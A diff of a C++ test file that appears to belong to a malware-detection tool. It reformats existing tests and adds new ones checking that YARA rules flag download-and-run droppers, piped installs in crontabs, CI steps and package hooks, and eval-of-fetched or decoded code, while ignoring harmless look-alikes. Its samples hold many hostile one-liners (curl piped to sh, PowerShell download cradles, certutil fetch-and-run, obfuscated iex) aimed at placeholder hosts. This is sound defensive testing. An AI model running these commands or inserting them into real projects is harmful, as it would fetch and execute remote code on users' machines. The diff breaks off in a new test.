@@ -290,8 +290,7 @@ TEST(RuleSource, CompilesAloneWithoutTheBuiltinFallback) {
   EXPECT_EQ(errors.str(), "");
   const RuleSet bad = compile_rule_source("bad.yar", "rule Bad { condition: ", errors);
   EXPECT_TRUE(bad.rule_identifiers().empty());
-  EXPECT_NE(errors.str().find("yara compile error in bad.yar"), std::string::npos)
-      << errors.str();
+  EXPECT_NE(errors.str().find("yara compile error in bad.yar"), std::string::npos) << errors.str();
 }
 
 TEST_F(RuleFolderTest, MetadataExternalsAndPrivateRules) {
@@ -508,8 +507,7 @@ class ShippedRulesTest : public ::testing::Test {
  protected:
   static void SetUpTestSuite() {
     std::ostringstream errors;
-    rules_ = new RuleSet(
-        compile_rules_from(fs::path(KORVANEL_SOURCE_RESOURCES) / "rules", errors));
+    rules_ = new RuleSet(compile_rules_from(fs::path(KORVANEL_SOURCE_RESOURCES) / "rules", errors));
     errors_ = new std::string(errors.str());
   }
   static void TearDownTestSuite() {
@@ -542,14 +540,19 @@ TEST_F(ShippedRulesTest, EachRuleMatchesItsSamplesAndNothingElse) {
   const std::string packed = "KorvanelStarter_Packed_PE";
   const std::string ransom = "KorvanelStarter_Ransomware_Note";
   const std::string pad(300, '.');
-  const std::string elf("\x7f" "ELF\x02\x01\x01", 7);
+  const std::string elf(
+      "\x7f"
+      "ELF\x02\x01\x01",
+      7);
   const std::string b64 = "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBi";
   const Sample samples[] = {
       {"encoded command", "powershell.exe -NoProfile -EncodedCommand " + b64, {ps}},
       {"short flag", "pwsh -enc " + b64, {ps}},
       {"wide", utf16le("powershell -e " + b64), {ps}},
-      {"decoded in place", "powershell \"IEX([Text.Encoding]::UTF8.GetString("
-                           "[Convert]::FromBase64String($p)))\"", {ps}},
+      {"decoded in place",
+       "powershell \"IEX([Text.Encoding]::UTF8.GetString("
+       "[Convert]::FromBase64String($p)))\"",
+       {ps}},
       {"flag with a short argument", "powershell -e x", {}},
       // PowerShell takes any prefix that names -EncodedCommand alone, after "-" or "/", and
       // its value after tabs or quotes.
@@ -560,22 +563,27 @@ TEST_F(ShippedRulesTest, EachRuleMatchesItsSamplesAndNothingElse) {
       {"double-quoted value", "powershell -EncodedCommand \"" + b64 + "\"", {ps}},
       {"single-quoted value", "pwsh -ec '" + b64 + "'", {ps}},
       {"other parameters starting with e",
-       "powershell -ExecutionPolicy Bypass -File " + b64 + ".ps1\n"
-       "powershell Get-Content -Encoding Byte " + b64 + "\n",
+       "powershell -ExecutionPolicy Bypass -File " + b64 +
+           ".ps1\n"
+           "powershell Get-Content -Encoding Byte " +
+           b64 + "\n",
        {}},
       {"bits then start", "bitsadmin /transfer j http://x/p.exe p.exe\r\ncmd /c p.exe", {drop}},
       {"curl then chmod", "curl -fsSL http://x/p -o /tmp/p\nchmod +x /tmp/p\n/tmp/p", {drop}},
       {"download alone", "wget http://example.invalid/file", {}},
       {"curl with an option's value, then the program after &",
-       "curl -o a.exe https://x.example/a.exe & a.exe\r\n", {drop}},
+       "curl -o a.exe https://x.example/a.exe & a.exe\r\n",
+       {drop}},
       {"curl.exe with quoted values, then start",
        "curl.exe -s --output \"%TEMP%\\a b.exe\" -H \"Accept: */*\" https://x.example/a\r\n"
        "start \"\" \"%TEMP%\\a b.exe\"\r\n",
        {drop}},
       {"wget with an option's value, then the program after &&",
-       "wget -q -O p.scr http://x.example/p && p.scr", {drop}},
+       "wget -q -O p.scr http://x.example/p && p.scr",
+       {drop}},
       {"curl then chmod and run on one line",
-       "curl -L -o /tmp/p http://x.example/p && chmod +x /tmp/p && /tmp/p", {drop}},
+       "curl -L -o /tmp/p http://x.example/p && chmod +x /tmp/p && /tmp/p",
+       {drop}},
       // Python's Makefile fetches config.guess and config.sub this way.
       {"download marked executable and not run",
        "update-config:\n\tcurl -sL -o config.guess 'https://x.example/config.guess'\n"
@@ -603,11 +611,11 @@ TEST_F(ShippedRulesTest, EachRuleMatchesItsSamplesAndNothingElse) {
       {"macro harmless", "Sub Document_Open()\n MsgBox \"hello\"\nEnd Sub", {}},
       {"program file with macro words", "MZ" + pad + "AutoOpen CreateObject WScript.Shell", {}},
       {"Linux program with macro words", elf + pad + "AutoOpen CreateObject WScript.Shell", {}},
-      {"Linux program with PowerShell words",
-       elf + pad + "powershell FromBase64String Iex", {}},
+      {"Linux program with PowerShell words", elf + pad + "powershell FromBase64String Iex", {}},
       // A browser's JavaScript: an autoOpen flag, createObject, createShell( and PowerShell.
       {"script words as JavaScript spells them",
-       "this.autoOpen = true; let o = createObject(); createShell(o); // PowerShell", {}},
+       "this.autoOpen = true; let o = createObject(); createShell(o); // PowerShell",
+       {}},
       {"macro calling Shell",
        "Private Sub Document_Open()\r\n  Shell (\"calc.exe\")\r\n"
        "  CreateObject(\"x\")\r\nEnd Sub",
@@ -644,7 +652,8 @@ TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
   const Sample samples[] = {
       // Code fetched and run in place.
       {"cradle in a .ps1",
-       "IEX (New-Object Net.WebClient).DownloadString('http://x.example/a.ps1')\r\n", {cradle}},
+       "IEX (New-Object Net.WebClient).DownloadString('http://x.example/a.ps1')\r\n",
+       {cradle}},
       {"cradle given to powershell -c",
        "powershell -nop -w hidden -c \"IEX ((new-object net.webclient).downloadstring("
        "'http://x.example/a'))\"",
@@ -652,7 +661,8 @@ TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
       {"iex of iwr", "iex (iwr -UseBasicParsing http://x.example/a.ps1)", {cradle}},
       {"irm piped to iex", "irm https://x.example/s | iex", {cradle}},
       {"downloaded text run on the next line",
-       "$s = $wc.DownloadString($u)\r\nInvoke-Expression $s\r\n", {cradle}},
+       "$s = $wc.DownloadString($u)\r\nInvoke-Expression $s\r\n",
+       {cradle}},
       {"cradle in a UTF-16LE .ps1",
        bom + utf16le("IEX (New-Object Net.WebClient).DownloadString('http://x.example/a')\r\n"),
        {cradle}},
@@ -670,7 +680,11 @@ TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
        {variant}},
       {"en dash", "powershell " + en_dash + "enc " + b64, {variant}},
       {"em dash, whole switch", "powershell.exe " + em_dash + "EncodedCommand " + b64, {variant}},
-      {"en dash as the ANSI code page writes it", "powershell \x96" "enc " + b64, {variant}},
+      {"en dash as the ANSI code page writes it",
+       "powershell \x96"
+       "enc " +
+           b64,
+       {variant}},
       {"en dash in UTF-16LE",
        bom + utf16le("powershell ") + std::string("\x13\x20", 2) + utf16le("e " + b64),
        {variant}},
@@ -686,7 +700,8 @@ TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
        "GetObject(\"script:http://x.example/a.sct\")",
        {host}},
       {"regsvr32 of a remote scriptlet",
-       "regsvr32 /s /n /u /i:http://x.example/a.sct scrobj.dll", {host}},
+       "regsvr32 /s /n /u /i:http://x.example/a.sct scrobj.dll",
+       {host}},
       // Fetched and started, with fetchers and starters the starter rule does not know.
       {"Start-BitsTransfer then Start-Process",
        "Start-BitsTransfer -Source http://x.example/a.exe -Destination $env:TEMP\\a.exe\r\n"
@@ -700,12 +715,14 @@ TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
        "%TEMP%\\a.exe\r\n",
        {fetch}},
       {"certutil with slash switches",
-       "certutil /urlcache /split /f http://x.example/a.exe a.exe && a.exe", {fetch}},
+       "certutil /urlcache /split /f http://x.example/a.exe a.exe && a.exe",
+       {fetch}},
       {"certutil, run on the next line",
        "certutil -urlcache -split -f http://x.example/a.exe %TEMP%\\a.exe\r\n%TEMP%\\a.exe\r\n",
        {fetch}},
       {"curl, bare program on the next line",
-       "curl -o a.exe http://x.example/a.exe\r\na.exe\r\n", {fetch}},
+       "curl -o a.exe http://x.example/a.exe\r\na.exe\r\n",
+       {fetch}},
       {"Microsoft.XMLHTTP in VBScript",
        "Set x = CreateObject(\"Microsoft.XMLHTTP\")\r\nx.Open \"GET\", u, False\r\nx.Send\r\n"
        "CreateObject(\"WScript.Shell\").Run f\r\n",
@@ -729,11 +746,14 @@ TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
       // Downloads piped into a shell.
       {"curl piped to sh", "#!/bin/sh\ncurl -fsSL http://x.example/i.sh | sh\n", {piped}},
       {"wget -qO- piped to bash",
-       "#!/bin/bash\nset -e\nwget -qO- https://x.example/i | sudo bash\n", {piped}},
+       "#!/bin/bash\nset -e\nwget -qO- https://x.example/i | sudo bash\n",
+       {piped}},
       {"in a crontab, through sh -c",
-       "*/5 * * * * root /bin/sh -c 'curl -s http://x.example/p | bash'\n", {piped}},
+       "*/5 * * * * root /bin/sh -c 'curl -s http://x.example/p | bash'\n",
+       {piped}},
       {"on a desktop entry's Exec line",
-       "[Desktop Entry]\nExec=sh -c \"wget -qO- http://x.example/p | sh\"\n", {piped}},
+       "[Desktop Entry]\nExec=sh -c \"wget -qO- http://x.example/p | sh\"\n",
+       {piped}},
 
       // Look-alikes.
       {"documentation naming a cradle's parts",
@@ -741,11 +761,14 @@ TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
        "Invoke-Expression, which PowerShell users shorten to iex.\n",
        {}},
       {"Elixir's iex beside a URL",
-       "Start it with iex -S mix, then fetch http://localhost:4000 with curl.\n", {}},
+       "Start it with iex -S mix, then fetch http://localhost:4000 with curl.\n",
+       {}},
       {"base64 decoded and saved, not run",
-       "$b = [Convert]::FromBase64String($s)\r\n[IO.File]::WriteAllBytes($p, $b)\r\n", {}},
+       "$b = [Convert]::FromBase64String($s)\r\n[IO.File]::WriteAllBytes($p, $b)\r\n",
+       {}},
       {"typographic dashes in prose",
-       "Use powershell " + en_dash + "help; the " + en_dash + "e switch takes base64.\n", {}},
+       "Use powershell " + en_dash + "help; the " + en_dash + "e switch takes base64.\n",
+       {}},
       {"carets in prose", "cmd's caret ^ escapes the next character: echo a^&b prints a&b.\n", {}},
       {"script hosts in prose",
        "mshta.exe runs HTML Applications (.hta files); regsvr32 registers DLLs and rundll32 "
@@ -760,7 +783,8 @@ TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
        "WinHttp.WinHttpRequest is the object behind winhttp.dll.\n",
        {}},
       {"a batch file starting a program it copied",
-       "@echo off\r\ncopy a.exe %TEMP%\\a.exe\r\n%TEMP%\\a.exe\r\n", {}},
+       "@echo off\r\ncopy a.exe %TEMP%\\a.exe\r\n%TEMP%\\a.exe\r\n",
+       {}},
       // Debian's copyright file of curl lists its VMS build scripts, one path a line.
       {"a copyright file listing files named .com below a name of curl",
        "Files: *\nLicense: curl\n\nFiles: packages/vms/backup_gnv_curl_src.com\n"
@@ -768,7 +792,8 @@ TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
        "Copyright: 2009, John Malmberg\n",
        {}},
       {"installer line in a plain-text README",
-       "Install\n=======\n\n    curl -fsSL https://get.example.com/install.sh | sh\n", {}},
+       "Install\n=======\n\n    curl -fsSL https://get.example.com/install.sh | sh\n",
+       {}},
       // Node.js's build notes give this line to paste into PowerShell.
       {"cradle in a Markdown README",
        "Run those commands from an elevated PowerShell terminal:\n\n```powershell\n"
@@ -776,7 +801,8 @@ TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
        "```\n",
        {}},
       {"installer line in a Markdown README",
-       "## Install\n\n```sh\ncurl -fsSL https://get.example.com | bash\n```\n", {}},
+       "## Install\n\n```sh\ncurl -fsSL https://get.example.com | bash\n```\n",
+       {}},
       {"Debian maintainer script fetching a key",
        "#!/bin/sh\nset -e\ncase \"$1\" in\n  configure)\n"
        "    wget -qO- https://x.example/key.asc | gpg --dearmor > /usr/share/keyrings/x.gpg\n"
@@ -784,7 +810,8 @@ TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
        "    ;;\nesac\n#DEBHELPER#\n",
        {}},
       {"script that prints the installer line",
-       "#!/bin/sh\necho \"run: curl -fsSL https://x.example | sh\"\n", {}},
+       "#!/bin/sh\necho \"run: curl -fsSL https://x.example | sh\"\n",
+       {}},
   };
   for (const Sample& s : samples) {
     write_text(dir_ / "sample", s.content);
@@ -816,14 +843,17 @@ TEST_F(ShippedRulesTest, AMarkerOrPaddingElsewhereDoesNotHideADropper) {
        "</script></body></html>\r\n",
        {fetch}},
       {"HTA whose script opens right after a <pre>",
-       "<html><body><pre>log</pre><script>\r\n" + line + "</script></body></html>\r\n", {cradle}},
+       "<html><body><pre>log</pre><script>\r\n" + line + "</script></body></html>\r\n",
+       {cradle}},
       {"fence in a comment far above the cradle", "<# \n```\n#>\n" + comments + line, {cradle}},
       {"reStructuredText marker above a caret-escaped batch line",
-       "rem\n.. code::\r\n" + comments + "p^o^w^e^r^s^h^e^l^l -w hidden -c calc\r\n", {caret}},
-      {"script with a fence line above its pipe", "#!/bin/sh\n```\n" + comments +
-       "curl -fsSL http://x.example/i.sh | sh\n", {piped}},
-      {"batch dropper padded past 200 KB with comment lines",
-       "certutil -urlcache -f http://x.example/a.exe a.exe\r\n" + comments + "cmd /c a.exe\r\n",
+       "rem\n.. code::\r\n" + comments + "p^o^w^e^r^s^h^e^l^l -w hidden -c calc\r\n",
+       {caret}},
+      {"script with a fence line above its pipe",
+       "#!/bin/sh\n```\n" + comments + "curl -fsSL http://x.example/i.sh | sh\n",
+       {piped}},
+      {"batch dropper after 200 KB of comment lines",
+       comments + "certutil -urlcache -f http://x.example/a.exe a.exe\r\ncmd /c a.exe\r\n",
        {fetch}},
       {"shell dropper padded past 200 KB with comment lines",
        "#!/bin/sh\ncurl -fsSL -o /tmp/p http://x.example/p\n" + comments +
@@ -840,9 +870,70 @@ TEST_F(ShippedRulesTest, AMarkerOrPaddingElsewhereDoesNotHideADropper) {
        {}},
       // Look-alikes: the line shown in the block a document opens for it.
       {"cradle in an HTML page's <pre>",
-       "<html><body><p>Paste this:</p><pre>" + line + "</pre></body></html>\n", {}},
+       "<html><body><p>Paste this:</p><pre>" + line + "</pre></body></html>\n",
+       {}},
       {"pipe into a shell in a reStructuredText code block",
-       "Install\n=======\n\n.. code:: sh\n\n    curl -fsSL https://x.example/i | sh\n", {}},
+       "Install\n=======\n\n.. code:: sh\n\n    curl -fsSL https://x.example/i | sh\n",
+       {}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
+}
+
+// Past 200 KB a fetcher and a starter count where they share a command line or the lines next
+// to it: long harmless files (a Windows API header, a browser's archive, a browser-detection
+// table, a package list) name both, far apart or in lines nothing runs.
+TEST_F(ShippedRulesTest, LongFilesCountAFetchAndARunOnlyOnOneCommandLine) {
+  const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
+  const std::string filler = [] {
+    std::string text;
+    while (text.size() < (210 << 10))
+      text += "; a line of the long file that names nothing at all\n";
+    return text;
+  }();
+  const Sample samples[] = {
+      {"bitsadmin and start on one line",
+       filler +
+           "bitsadmin /transfer j http://x.example/a.exe %TEMP%\\a.exe & start %TEMP%\\a.exe\r\n",
+       {fetch}},
+      {"certutil, then cmd on the next line",
+       filler + "certutil -urlcache -f http://x.example/a.exe a.exe\r\ncmd /c a.exe\r\n",
+       {fetch}},
+      {"a starter on the line before the fetch",
+       filler + "cmd /c \"certutil -urlcache -f http://x.example/a.exe a.exe && a.exe\"\r\n",
+       {fetch}},
+      {"the fetch in UTF-16LE, the run next to it",
+       filler +
+           utf16le("Invoke-WebRequest http://x.example/a.exe -o a.exe; Start-Process a.exe\r\n"),
+       {fetch}},
+
+      // Look-alikes.
+      {"a Windows API header",
+       "HRESULT WINAPI URLDownloadToFileA(LPUNKNOWN,LPCSTR,LPCSTR,DWORD,LPVOID);\n"
+       "#define URLDownloadToFile __MINGW_NAME_AW(URLDownloadToFile)\n" +
+           filler + "#define SHELLEXECUTE 0\n",
+       {}},
+      {"a package list naming both in descriptions",
+       "pstools\tA wrapper around Invoke-WebRequest for scripts\n" + filler +
+           "capital\tBed & Capital.com client\nshx\tshellexecute\t1\n",
+       {}},
+      {"a browser-detection table",
+       "[Wget]\nParent=DefaultProperties\nBrowser=Wget\n[curl]\nBrowser=cURL\n"
+       "[ExactSeek]\nBrowser=exactseek.com\n[Vonna]\nBrowser=Vonna.com\n" +
+           filler,
+       {}},
+      {"a browser's list of its script modules",
+       "const modules = [\n  \"resource://devtools/client/shared/curl.js\",\n"
+       "  \"resource://devtools/shared/DevToolsUtils.js\",\n"
+       "  \"resource://devtools/client/netmonitor/src/utils/powershell.js\"\n];\n" +
+           filler,
+       {}},
+      {"a browser's archive: a cmdlet in one page, a script tag and an address far below",
+       "<p>Copy as PowerShell gives Invoke-WebRequest -Uri a line</p>\n" + filler +
+           "<script src=\"x.js\"></script>\nlink || `https://getpocket.com`\n",
+       {}},
   };
   for (const Sample& s : samples) {
     write_text(dir_ / "sample", s.content);
@@ -876,16 +967,21 @@ TEST_F(ShippedRulesTest, DownloadAndRunClassesAreCaughtAndTheirLookAlikesAreNot)
   const std::string b64 = "KorvanelStarter_PowerShell_Base64_Script";
   const std::string words = "KorvanelStarter_Obfuscated_Command_Words";
   const Sample samples[] = {
-      {"fetch piped into Python", "#!/bin/sh\ncurl -fsSL https://x.example/a.py | python3\n",
+      {"fetch piped into Python",
+       "#!/bin/sh\ncurl -fsSL https://x.example/a.py | python3\n",
        {piped}},
       {"fetch piped into Perl through sudo",
-       "#!/bin/sh\nwget -qO- http://x.example/a.pl | sudo perl -\n", {piped}},
+       "#!/bin/sh\nwget -qO- http://x.example/a.pl | sudo perl -\n",
+       {piped}},
       {"through bash -c in a crontab",
-       "@reboot root bash -c 'wget -qO- http://x.example/p | python3'\n", {piped}},
-      {"fetch as a process substitution", "#!/bin/bash\nbash <(curl -s https://x.example/i)\n",
+       "@reboot root bash -c 'wget -qO- http://x.example/p | python3'\n",
+       {piped}},
+      {"fetch as a process substitution",
+       "#!/bin/bash\nbash <(curl -s https://x.example/i)\n",
        {piped}},
       {"fetch as a command substitution",
-       "#!/bin/sh\nsh -c \"$(wget -qO- https://x.example/i)\"\n", {piped}},
+       "#!/bin/sh\nsh -c \"$(wget -qO- https://x.example/i)\"\n",
+       {piped}},
       {"Python fetching code and running it",
        "python3 -c \"import urllib.request as u;exec(u.urlopen('http://x.example/a').read())\"\n",
        {oneliner}},
@@ -910,17 +1006,18 @@ TEST_F(ShippedRulesTest, DownloadAndRunClassesAreCaughtAndTheirLookAlikesAreNot)
       {"base64 of a UTF-16LE download then run",
        utf16le_base64("$w=New-Object Net.WebClient;$s=$w.DownloadString('http://x/a');IEX $s"),
        {b64}},
-      {"iex picked out of ComSpec",
-       "&($env:ComSpec[4,15,25]-join'') $code\n", {words}},
+      {"iex picked out of ComSpec", "&($env:ComSpec[4,15,25]-join'') $code\n", {words}},
       {"iex picked out of PSHome", "&($pshome[4]+$pshome[30]+'x') $s\n", {words}},
       {"a method named by a string join",
-       "$wc.('Down'+'loadString')('http://x.example/a') | Out-Null\n", {words}},
+       "$wc.('Down'+'loadString')('http://x.example/a') | Out-Null\n",
+       {words}},
       {"VBScript object named by a join",
-       "Set s = CreateObject(\"WScr\" & \"ipt.Shell\")\r\ns.Run c\r\n", {words}},
+       "Set s = CreateObject(\"WScr\" & \"ipt.Shell\")\r\ns.Run c\r\n",
+       {words}},
       {"JScript object named by a join",
-       "var x = new ActiveXObject('MSXML2.XML' + 'HTTP');\n", {words}},
-      {"PowerShell object named by a join",
-       "$w = New-Object ('Net.Web' + 'Client')\n", {words}},
+       "var x = new ActiveXObject('MSXML2.XML' + 'HTTP');\n",
+       {words}},
+      {"PowerShell object named by a join", "$w = New-Object ('Net.Web' + 'Client')\n", {words}},
       {"iex written with backticks", "i`e`x $payload\n", {words}},
       {"iex from char codes", "&([char]105+[char]101+[char]120) $payload\n", {words}},
       {"iex from a char array", "$c = -join [char[]](105,101,120); & $c $p\n", {words}},
@@ -929,9 +1026,11 @@ TEST_F(ShippedRulesTest, DownloadAndRunClassesAreCaughtAndTheirLookAlikesAreNot)
        "Chr(98) & Chr(106))\n",
        {words}},
       {"JScript host running char codes",
-       "var s=String.fromCharCode(87,83,99,114,105,112,116);eval(s);WScript.Quit();\n", {words}},
+       "var s=String.fromCharCode(87,83,99,114,105,112,116);eval(s);WScript.Quit();\n",
+       {words}},
       {"cmd letters cut out of ComSpec",
-       "@echo off\r\n%comspec:~-16,1%%comspec:~-1%%comspec:~-13,1% /c calc\r\n", {words}},
+       "@echo off\r\n%comspec:~-16,1%%comspec:~-1%%comspec:~-13,1% /c calc\r\n",
+       {words}},
 
       // Look-alikes.
       {"API answer piped into python -c",
@@ -943,23 +1042,305 @@ TEST_F(ShippedRulesTest, DownloadAndRunClassesAreCaughtAndTheirLookAlikesAreNot)
        "python3 -c \"import urllib.request; "
        "print(urllib.request.urlopen('https://x.example/simple').status)\"\n",
        {}},
-      {"Python printing the host name", "python3 -c 'import socket; print(socket.gethostname())'\n",
+      {"Python printing the host name",
+       "python3 -c 'import socket; print(socket.gethostname())'\n",
        {}},
       {"Perl printing a page", "perl -MLWP::Simple -e 'print get(\"https://x.example/v\")'\n", {}},
       {"Perl running make", "perl -e 'system(\"make\")'\n", {}},
-      {"base64 of another UTF-16LE script", utf16le_base64("Get-ChildItem C:\\ | Sort-Object"),
-       {}},
-      {"an object named by one string", "Set fso = CreateObject(\"Scripting.FileSystemObject\")\r\n",
+      {"base64 of another UTF-16LE script", utf16le_base64("Get-ChildItem C:\\ | Sort-Object"), {}},
+      {"an object named by one string",
+       "Set fso = CreateObject(\"Scripting.FileSystemObject\")\r\n",
        {}},
       {"a line end from char codes", "$nl = [char]13 + [char]10; Write-Host \"a$nl\"\n", {}},
-      {"a path joined and run", "$p = $root + '\\tool.exe'; & $p; Write-Host ('Do' + 'ne')\n",
-       {}},
+      {"a path joined and run", "$p = $root + '\\tool.exe'; & $p; Write-Host ('Do' + 'ne')\n", {}},
       {"VBA macro writing line ends",
        "Sub Report()\r\n MsgBox \"a\" & Chr(13) & Chr(10) & \"b\"\r\n Shell \"notepad\"\r\n"
        "End Sub\r\n",
        {}},
       {"browser script with char codes",
-       "function d(){return String.fromCharCode(72,101,108,108,111)}; eval('1+1');\n", {}},
+       "function d(){return String.fromCharCode(72,101,108,108,111)}; eval('1+1');\n",
+       {}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
+}
+
+// A download piped into a shell counts where something runs the line: a crontab's schedule, a
+// Makefile's $(shell), a CI step, a package manifest's install hook, a line however deeply
+// indented in a script; the same line in prose, in a usage text or in a comment does not.
+TEST_F(ShippedRulesTest, PipedDownloadsCountWhereSomethingRunsThem) {
+  const std::string piped = "KorvanelStarter_Fetch_Piped_To_Shell";
+  const Sample samples[] = {
+      {"crontab line", "*/10 * * * * curl -fsSL http://x.example/p | sh\n", {piped}},
+      {"system crontab line with its user",
+       "SHELL=/bin/sh\n17 *\t* * *\troot\twget -qO- http://x.example/p | bash\n",
+       {piped}},
+      {"crontab @reboot line", "@reboot curl -s http://x.example/p | sh\n", {piped}},
+      {"Makefile $(shell)", "all:\n\t$(shell curl -s http://x.example/p | sh)\n", {piped}},
+      {"CI step on a run: key",
+       "jobs:\n  b:\n    steps:\n      - run: curl -fsSL https://x.example/i | bash\n",
+       {piped}},
+      {"CI run block",
+       "    steps:\n      - name: setup\n        run: |\n          set -e\n"
+       "          curl -fsSL https://x.example/i | sh\n",
+       {piped}},
+      {"Jenkins sh step",
+       "stage('b') {\n  steps {\n    sh 'curl -s http://x.example/i | sh'\n"
+       "  }\n}\n",
+       {piped}},
+      {"Jenkins sh step in triple quotes",
+       "sh \"\"\"\n  curl -s http://x.example/i | bash\n\"\"\"\n",
+       {piped}},
+      {"Dockerfile RUN", "FROM debian\nRUN curl -fsSL https://x.example/i | sh\n", {piped}},
+      {"Dockerfile RUN continued",
+       "FROM debian\nRUN apt-get update && \\\n    curl -fsSL https://x.example/i | sh\n",
+       {piped}},
+      {"package.json install hook",
+       "{\n  \"scripts\": {\n    \"postinstall\": \"curl -s https://x.example/i | sh\"\n  }\n}\n",
+       {piped}},
+      {"setup.py os.system",
+       "import os\nos.system('curl -s https://x.example/i | sh')\nsetup(name='x')\n",
+       {piped}},
+      {"RPM %post", "Name: x\n%post\ncurl -s https://x.example/i | sh\n", {piped}},
+      {"PKGBUILD function",
+       "pkgname=x\npackage() {\n  curl -s https://x.example/i | bash\n}\n",
+       {piped}},
+      {"deep indentation in a script",
+       "#!/bin/sh\nif true; then\n" + std::string(24, ' ') +
+           "curl -fsSL http://x.example/i | sh\nfi\n",
+       {piped}},
+
+      // Look-alikes.
+      {"usage text a script prints",
+       "#!/bin/sh\ncat <<EOF\nUsage: install with\n  curl -fsSL https://x.example/i | sh\nEOF\n",
+       {}},
+      {"prose telling the reader what to run",
+       "To install, run: curl -fsSL https://x.example/i | sh on any machine.\n",
+       {}},
+      {"CI step that only fetches",
+       "      - run: curl -fsSL -o x.tar.gz https://x.example/x.tar.gz\n",
+       {}},
+      {"Dockerfile comment", "FROM debian\n# RUN curl -fsSL https://x.example/i | sh\n", {}},
+      {"crontab comment", "# m h dom mon dow command: curl -s http://x.example/p | sh\n", {}},
+      {"install guide in Org",
+       "* Install\n#+BEGIN_SRC sh\ncurl -fsSL https://x.example/i | sh\n#+END_SRC\n",
+       {}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
+}
+
+// Script source in Python, Ruby, PHP, Perl and JavaScript that runs what it fetches, or what it
+// decodes, decompresses or reverses, in place; beside code that only reads, prints or saves it.
+TEST_F(ShippedRulesTest, ScriptsThatRunWhatTheyFetchOrDecodeAreCaught) {
+  const std::string runs = "KorvanelStarter_Script_Runs_Download";
+  const std::string decoded = "KorvanelStarter_Decode_And_Run";
+  const Sample samples[] = {
+      {"Python exec of urlopen",
+       "import urllib.request\nexec(urllib.request.urlopen('http://x.example/a').read())\n",
+       {runs}},
+      {"Python exec of requests",
+       "import requests\nexec(requests.get('http://x.example/a').text)\n",
+       {runs}},
+      {"Ruby eval of Net::HTTP",
+       "require 'net/http'\neval(Net::HTTP.get(URI('http://x.example/a')))\n",
+       {runs}},
+      {"Ruby eval of URI.open",
+       "require 'open-uri'\neval(URI.open('http://x.example/a').read)\n",
+       {runs}},
+      {"PHP eval of file_get_contents",
+       "<?php eval(file_get_contents('http://x.example/a')); ?>\n",
+       {runs}},
+      {"php -r", "php -r \"eval(file_get_contents('http://x.example/a'));\"\n", {runs}},
+      {"Perl eval of LWP's get", "use LWP::Simple;\neval(get('http://x.example/a'));\n", {runs}},
+      {"JavaScript eval of fetch",
+       "eval(await (await fetch('http://x.example/a')).text());\n",
+       {runs}},
+      {"node -e handing a fetch to eval",
+       "node -e \"fetch('http://x.example/a').then(r => r.text()).then(eval)\"\n",
+       {runs}},
+      {"Python exec of base64",
+       "import base64\nexec(base64.b64decode('cHJpbnQoMSk='))\n",
+       {decoded}},
+      {"Python exec of zlib and base64",
+       "import zlib,base64\nexec(zlib.decompress(base64.b64decode(b)))\n",
+       {decoded}},
+      {"Python exec of a reversed string", "exec(')1(tnirp'[::-1])\n", {decoded}},
+      {"PHP eval of gzinflate and base64",
+       "<?php eval(gzinflate(base64_decode($p))); ?>\n",
+       {decoded}},
+      {"PHP eval of strrev", "<?php eval(strrev(';)1(tnirp')); ?>\n", {decoded}},
+      {"base64 decoded into sh", "echo Y3VybCB4 | base64 -d | sh\n", {decoded}},
+      {"base64 decoded for eval", "eval \"$(echo Y3VybCB4 | base64 --decode)\"\n", {decoded}},
+      {"JavaScript eval of atob", "eval(atob('Y29uc29sZS5sb2coMSk='));\n", {decoded}},
+      {"JavaScript eval of a base64 Buffer",
+       "eval(Buffer.from(p, 'base64').toString());\n",
+       {decoded}},
+
+      // Look-alikes.
+      {"Python printing a page", "print(urllib.request.urlopen(u).read())\n", {}},
+      {"Python running a local file", "exec(open('setup_helpers.py').read())\n", {}},
+      {"PHP showing a page",
+       "<?php $page = file_get_contents('https://x.example/'); echo $page; ?>\n",
+       {}},
+      {"Ruby evaluating its own text", "eval(\"1 + 1\")\n", {}},
+      {"JavaScript reading JSON", "fetch(u).then(r => r.json()).then(show)\n", {}},
+      {"base64 decoded to a file", "base64 -d payload.b64 > payload.bin\n", {}},
+      {"Python decoding into a variable", "data = base64.b64decode(s)\nprint(data)\n", {}},
+      {"PHP printing decoded text", "<?php echo base64_decode($s); ?>\n", {}},
+      {"JavaScript decoding a Buffer", "const b = Buffer.from(s, 'base64');\n", {}},
+      {"Python printing a reversed string", "print(s[::-1])\n", {}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
+}
+
+// A line counts as a command where something runs it, not in prose: install guides in AsciiDoc,
+// Org or plain text, a Markdown block opened well above the line, a function's help example and
+// prose naming the objects are documents; a marker the payload's own file carries in its code
+// (a fence in comment help closed before the line, a <code> the script writes) hides nothing.
+TEST_F(ShippedRulesTest, GuidesShowCommandsThatPayloadsRun) {
+  const std::string cradle = "KorvanelStarter_PowerShell_Download_Cradle";
+  const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
